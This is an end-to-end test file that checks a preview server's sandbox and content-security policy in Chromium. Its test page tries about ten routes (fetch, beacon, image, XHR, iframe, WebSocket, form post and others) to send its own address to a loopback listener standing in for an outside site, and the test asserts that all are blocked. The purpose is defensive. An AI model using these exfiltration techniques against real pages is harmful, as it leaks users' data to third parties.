// A web page previewed through the real preview server in Debian's Chromium: its style
// sheet, classic script, module script (with a module it imports) and font load as they do
// from any web server, and nothing it tries reaches another site, here a loopback listener
// standing for one.
// Run: xvfb-run -a node --test e2e/preview-pages.test.mjs (VEXA_BIN names the executable).
import assert from 'node:assert/strict';
import { copyFileSync, existsSync, mkdirSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import path from 'node:path';
import { after, before, test } from 'node:test';
import { launchBrowser, startApp, until } from './harness.mjs';

let app;
let browser;
let listener;
const hits = [];

// A font Debian ships with Chromium's own dependencies; the page's font check is skipped
// only when it is absent.
const FONT = '/usr/share/fonts/truetype/dejavu/DejaVuSans.ttf';

before(async () => {
  app = await startApp();
  browser = await launchBrowser();
  listener = http.createServer((req, res) => {
    hits.push(req.url);
    res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Content-Type': 'text/plain' });
    res.end('x');
  });
  await new Promise((r) => listener.listen(0, '127.0.0.1', r));
});

after(async () => {
  await browser?.close();
  await app?.stop();
  if (listener) await new Promise((r) => listener.close(r));
});

test('a previewed page gets its style sheet, scripts, modules and font, and sends nothing elsewhere', async () => {
  const base = await app.baseWorkspace();
  const site = path.join(base, 'site');
  mkdirSync(site, { recursive: true });
  const out = `http://127.0.0.1:${listener.address().port}`;
  const withFont = existsSync(FONT);
  if (withFont) copyFileSync(FONT, path.join(site, 'face.ttf'));
  writeFileSync(path.join(site, 'style.css'), `#styled { color: rgb(1, 2, 3); }\n${withFont ? "@font-face { font-family: 'Face'; src: url(face.ttf); }" : ''}`);
  writeFileSync(path.join(site, 'classic.js'), 'window.classicRan = true;');
  writeFileSync(path.join(site, 'helper.mjs'), 'export const answer = 42;');
  writeFileSync(path.join(site, 'main.mjs'), "import { answer } from './helper.mjs'; document.body.dataset.module = String(answer);");
  writeFileSync(
    path.join(site, 'index.html'),
    `<!doctype html><html><head>
<link rel="stylesheet" href="style.css">
<script src="classic.js"></script>
<script type="module" src="main.mjs"></script>
</head><body><p id="styled" style="font-family: Face">styled</p><script>
  // Every road a page has to send its address somewhere else; the policy reports each
  // one it blocks.
  // (A report names only the other site's origin, so the roads are told apart by the
  // directive that refused them.)
  const blocked = [];
  document.addEventListener('securitypolicyviolation', (e) => {
    blocked.push(e.effectiveDirective);
    document.body.dataset.blocked = blocked.sort().join(',');
  });
  const leak = encodeURIComponent(location.href);
  const tried = [];
  const attempt = (name, fn) => { try { const r = fn(); if (r && r.catch) r.catch(() => {}); tried.push(name); } catch (e) { tried.push(name + ':' + e.name); } };
  attempt('fetch', () => fetch('${out}/fetch?' + leak, { mode: 'no-cors' }));
  attempt('image', () => { new Image().src = '${out}/image?' + leak; });
  attempt('beacon', () => navigator.sendBeacon('${out}/beacon?' + leak, 'x'));
  attempt('xhr', () => { const x = new XMLHttpRequest(); x.open('GET', '${out}/xhr?' + leak); x.send(); });
  attempt('script', () => { const s = document.createElement('script'); s.src = '${out}/script?' + leak; document.head.append(s); });
  attempt('style', () => { const l = document.createElement('link'); l.rel = 'stylesheet'; l.href = '${out}/style?' + leak; document.head.append(l); });
  attempt('frame', () => { const f = document.createElement('iframe'); f.src = '${out}/frame?' + leak; document.body.append(f); });
  attempt('websocket', () => new WebSocket('${out.replace('http', 'ws')}/socket?' + leak));
  attempt('events', () => new EventSource('${out}/events?' + leak));
  attempt('form', () => { const f = document.createElement('form'); f.action = '${out}/form'; f.method = 'post'; document.body.append(f); f.submit(); });
  document.body.dataset.tried = tried.join(',');
</script></body></html>`,
  );

  const address = await app.answer('preview_url', { path: 'site/index.html', root: 'base' });
  assert.match(address, /^http:\/\/127\.0\.0\.1:\d+\/[0-9a-f]{32}\/d-[0-9a-f]{24}\/site\/index\.html$/);
  const context = await browser.newContext();
  const page = await context.newPage();
  const refused = [];
  page.on('requestfailed', (request) => refused.push(request.url()));
  const answer = await page.goto(address);
  assert.equal(answer.status(), 200);
  assert.match(answer.headers()['content-security-policy'], /^sandbox allow-scripts; default-src 'none'; /);

  const state = await until(
    () =>
      page.evaluate(async (withFont) => {
        const styled = document.getElementById('styled');
        if (document.body.dataset.module !== '42' || !window.classicRan || !document.body.dataset.tried) return null;
        if (getComputedStyle(styled).color !== 'rgb(1, 2, 3)') return null;
        const font = withFont ? [...document.fonts].find((f) => f.family.replace(/"/g, '') === 'Face') : null;
        if (font) {
          await font.load().catch(() => {});
          if (font.status !== 'loaded') return { font: font.status };
        }
        return { module: document.body.dataset.module, tried: document.body.dataset.tried, origin: String(window.origin) };
      }, withFont),
    `the previewed page never got its style sheet, scripts and module (requests that failed: ${refused.join(', ')})`,
    20000,
  );
  assert.equal(state.font, undefined, `the page's font did not load: ${state.font}`);
  assert.equal(state.origin, 'null', 'the page does not run in its sandbox');
  assert.match(state.tried, /fetch/);

  // Each road was refused by the page's policy, and nothing reached the listener.
  // fetch, beacon, XMLHttpRequest, WebSocket and EventSource are connections.
  const wanted = { 'connect-src': 5, 'frame-src': 1, 'img-src': 1, 'script-src-elem': 1, 'style-src-elem': 1 };
  const refusedAll = (seen) => Object.entries(wanted).every(([d, n]) => (seen ?? '').split(',').filter((x) => x === d).length >= n);
  await until(
    async () => refusedAll(await page.evaluate(() => document.body.dataset.blocked)),
    "not every road to another site was refused by the page's policy",
    20000,
  ).catch(async (error) => {
    const seen = await page.evaluate(() => document.body.dataset.blocked);
    throw new Error(`${error.message}: it refused ${seen}, wanted ${JSON.stringify(wanted)}; the listener saw: ${hits.join(', ')}`);
  });
  assert.deepEqual(hits, [], `the previewed page reached another site: ${hits.join(', ')}`);
  assert.deepEqual(
    refused.filter((u) => u.startsWith(address.slice(0, address.lastIndexOf('/site/')))),
    [],
    "some of the page's own files were refused",
  );
  await context.close();
});
